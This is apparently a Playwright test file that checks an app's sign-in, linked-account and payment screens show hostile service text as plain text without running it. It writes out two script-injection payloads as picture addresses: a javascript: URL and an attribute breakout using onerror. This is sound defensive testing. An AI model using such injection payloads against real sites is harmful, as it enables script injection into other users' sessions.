    // The hostile picture address has to give way to the app's own placeholder.
    await expect(topPage(page).locator('img[src="assets/svgs/placeholder_male_icon.svg"]')).toBeVisible();
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    await reachable(page, topPage(page).getByRole('button', { name: 'Sign in', exact: true }));
    await reachable(page, topPage(page).getByRole('button', { name: 'Show password' }));
  });

  test("user-name screen: the service's refusal under the field, and a hostile typed name", async ({
    page,
    openApp,
    fake,
  }) => {
    const events = await watch(page);
    // Used up by the first lookup, so the second lookup in this test receives the successful
    // answer set below.
    await fake.scenario({ path: LOOKUP, times: 1, body: answer('2', HOSTILE_TEXT, []) });
    await openSignIn(page, openApp);
    await lookUp(page, 'wcuser');
    await expect(topPage(page).getByRole('alert')).toContainText(TEXT_START);
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    await reachable(page, topPage(page).getByRole('button', { name: 'Next', exact: true }));

    // Typed text is a name like any other: sent as it stands, shown as text on the code screen.
    await fake.scenario({
      path: LOOKUP,
      times: 1,
      body: answer('0', '', [{ userFullName: 'B', userId: '200871', imageurl: '', isBlueCollar: 'true' }]),
    });
    await lookUp(page, HOSTILE_TEXT);
    await expect(topPage(page)).toHaveAttribute('data-route', '/otp');
    await expect(topPage(page).getByRole('heading')).toContainText(
      'Please type the verification code sent to +88' + TEXT_START,
    );
    // The refused lookup was logged as well, so only the last entry belongs to the hostile name.
    const [sent] = (await fake.requests(LOOKUP)).slice(-1);
    expect(Object.fromEntries(sent!.form)['username']).toBe(HOSTILE_TEXT);
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    await reachable(page, topPage(page).getByRole('button', { name: 'Sign in', exact: true }));
  });

  test('linked accounts: names, addresses and pictures of every entry, and a refusal as a toast', async ({
    page,
    openApp,
    fake,
  }) => {
    const events = await watch(page);
    // The entries differ only in id and picture address. The id is what tells the cards apart,
    // since their names and e-mail addresses are identical.
    const entry = (userId: string, photo: string) => ({
      total: '2',
      userId,
      decodId: 'X',
      photo,
      susername: HOSTILE_TEXT,
      fullName: HOSTILE_TEXT,
      email: HOSTILE_TEXT,
      smId: '',
      socialMediaId: 'fb-uid-2002',
      socialMediaName: 'F',
      isMap: 'false',
    });
    await fake.scenario({
      path: SOCIAL,
      body: answer('0', HOSTILE_TEXT, [
        entry('100301', 'javascript:window.__pwned=121'),
        entry('100302', '" onerror="window.__pwned=122'),
      ]),
    });
    // Choosing an account triggers a sign-in, which is refused here; the test expects to remain on
    // the account list.
    await fake.scenario({ path: SIGN_IN, body: answer('2', HOSTILE_TEXT, []) });
    await openSignIn(page, openApp);
    await topPage(page)
      .getByRole('button', { name: /Facebook/ })
      .click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/social');
    await expect(topPage(page).getByRole('heading')).toContainText('Following 2 accounts');
    await expect(topPage(page).getByRole('heading')).toContainText(TEXT_START);
    await expect(topPage(page).locator('[data-account-card]')).toHaveCount(2);
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    const second = topPage(page).locator('[data-account-card="100302"]');
    await reachable(page, second);
    await second.click();
    // The wait for the overlay to go has to precede the route check: while the request is still
    // running the route is unchanged anyway, and the check would prove nothing.
    await expect(topPage(page).locator('[data-loader-overlay]')).toHaveCount(0);
    await expect(topPage(page)).toHaveAttribute('data-route', '/social');
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);

    // Removes both the account list and the sign-in refusal, so the next attempt meets only the
    // refusal set on the following line.
    await fake.clearScenarios();
    await fake.scenario({ path: SOCIAL, body: answer('2', HOSTILE_TEXT, []) });
    await topPage(page).getByRole('button', { name: 'Back' }).click();
    await topPage(page)
      .getByRole('button', { name: /Facebook/ })
      .click();
    await expect(page.getByRole('status')).toContainText(TEXT_START);
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
  });
});

// ---- Payment: the payment details, the before-payment answer and the service's messages ----

test.describe('hostile payment content', () => {
  const PAY_SESSION = {
    isLoggedIn: 'true',
    userID: PAY_USER.userId,
    decodID: PAY_USER.decodId,
    name: PAY_USER.name,
    trainingID: PAY_USER.trainingId,
  };
  const payDetails = () =>
    seedAnswer('/payment/app_trainingSite_payment_details.asp', {
      userid: PAY_USER.userId,
      decodeid: PAY_USER.decodId,
      toId: COURSE.everyChannel,
      tbId: '5016',
      appId: '5',
    });

  test('payment screen: every channel shows the service texts as texts', async ({ page, openApp, fake }) => {
    const events = await watch(page);
    const answer = await payDetails();
    const data = answer['data'] as Json;
    // Only top-level strings are replaced. Nested objects keep their structure so that the screen
    // can still be built, and the instalment amounts inside them are altered separately below.
    for (const key of Object.keys(data)) if (typeof data[key] === 'string') data[key] = HOSTILE_TEXT;
    (data['EMI_information'] as { Charge: Json[] }).Charge.forEach((c) => {
      c['Amount'] = HOSTILE_TEXT;
      c['CartAmount'] = HOSTILE_TEXT;
    });
    await seedSession(page, PAY_SESSION);
    await fake.scenario({ path: PAYMENT_PATHS.details, body: answer });
    await openApp();
    await openMyCourse(page, COURSE.everyChannel);
    await (await openPolicyDialog(page)).getByRole('button', { name: 'Continue' }).click();
    const screen = topPage(page);
    await expect(screen).toHaveAttribute('data-route', '/payment');
    // Two cards at a time fit the screen (more scroll sideways, as the row does by design).
    const offer = (channels: number[]) =>
      page.evaluate((c) => (window.__velnokTest!.paymentChannels = c), channels);
    // Channel 0 is in every set because each round starts by tapping "One time payment". The first
    // round then taps the same card twice; the others switch from it to the card under test.
    for (const [channels, title] of [
      [[0, 1], 'One time payment'],
      [[0, 1], 'bKash payment'],
      [[0, 2], 'EMI payment'],
      [[0, 3], 'EBL CARD holders'],
    ] as const) {
      // Changes the offered channels on the open screen through the test hook. The spread turns
      // the readonly tuple into the plain array that the helper accepts.
      await offer([...channels]);
      await channelCard(screen, 'One time payment').click();
      await channelCard(screen, title).click();
      await expect(screen.locator('[data-price-summary]')).toContainText(TEXT_START);
      await nothingRan(page, events);
      expect(await layoutProblems(page)).toEqual([]);
      await reachable(page, screen.getByRole('button', { name: 'Make Payment' }));
    }
    // The amount to pay is no decimal: nothing is sent, and nothing runs.
    await channelCard(screen, 'One time payment').click();
    await screen.getByRole('button', { name: 'Make Payment' }).click();
    await expect(page.getByRole('status')).toHaveText('Something went wrong!');
    // Read only after the failure toast has appeared, so the app has already given up and the
    // empty list is not just a request still to come.
    expect(await fake.requests(PAYMENT_PATHS.before)).toEqual([]);
    await nothingRan(page, events);
  });

  test("bKash steps: the service's reference and messages as texts", async ({ page, openApp, fake }) => {
    const events = await watch(page);
    await seedSession(page, PAY_SESSION);
    await openApp();
    await openMyCourse(page, COURSE.plain);
    await (await openPolicyDialog(page)).getByRole('button', { name: 'Continue' }).click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/payment');
    // The amount is a proper decimal so that the flow moves on to the steps screen; only the
    // message, the comment, the reference and the extra value are hostile.
    await fake.scenario({
      path: PAYMENT_PATHS.before,
      body: {
        statuscode: '0',
        message: HOSTILE_TEXT,
        API_Comment: HOSTILE_TEXT,
        API_Util_Comment: '',
        data: { cartAmount: '3277.50', dbReferenceId: HOSTILE_TEXT, valueA: HOSTILE_TEXT },
        common: null,
      },
    });
    await channelCard(topPage(page), 'bKash payment').click();
    await topPage(page).getByRole('button', { name: 'Make Payment' }).click();
    await expect(topPage(page)).toHaveAttribute('data-route', '/bkashPaymentSteps');
    // Indexes count from zero, so this is the fifth step, the one that prints the service's
    // reference.
    const reference = topPage(page).locator('[data-bkash-steps] li').nth(4);
    await expect(reference).toContainText(TEXT_START);
    // Complements the text check: the characters are shown, and no element was created from them
    // alongside.
    await expect(reference.locator('img, script')).toHaveCount(0);
    await expect(topPage(page).locator('[data-bkash-steps] li').nth(5).locator('b')).toHaveText('14');
    await nothingRan(page, events);
    expect(await layoutProblems(page)).toEqual([]);
    await fake.scenario({
      path: PAYMENT_PATHS.after,
      body: { statuscode: '1', message: HOSTILE_TEXT, data: null, common: null },
    });
    await topPage(page).getByRole('textbox', { name: 'Transaction ID' }).fill('7K4M2Q9X1B');
    await reachable(page, topPage(page).getByRole('button', { name: 'Submit' }));
    await topPage(page).getByRole('button', { name: 'Submit' }).click();
    await expect(page.getByRole('status')).toContainText(TEXT_START);
    const [sent] = await fake.requests(PAYMENT_PATHS.after);
    // Showing the values as text must not alter them: both go back to the service character for
    // character. Other fields of the form are not compared.
    expect(Object.fromEntries(sent!.form)).toMatchObject({
      value_a: HOSTILE_TEXT,
      dbReferenceId: HOSTILE_TEXT,
    });
    await nothingRan(page, events);
  });

  test('a refused payment shows the service message as a text', async ({ page, openApp, fake }) => {
    const events = await watch(page);
    await seedSession(page, PAY_SESSION);
    await fake.scenario({
      path: PAYMENT_PATHS.details,
      body: { statuscode: '1', message: HOSTILE_TEXT, data: null, common: null },
    });
    await openApp();
    await openMyCourse(page, COURSE.plain);
    await (await openPolicyDialog(page)).getByRole('button', { name: 'Continue' }).click();
    // The toast host, also while the policy dialog hides the page below it.
    const toast = page.locator('[role="status"]');
    // The role attribute is matched with a plain selector because a lookup by role skips elements
    // hidden from assistive technology, as the page behind an open dialog can be.
    await expect(toast).toContainText(TEXT_START);
    const box = (await toast.boundingBox())!;
    expect(box.x + box.width).toBeLessThanOrEqual(page.viewportSize()!.width + 1);
    await nothingRan(page, events);
  });
});
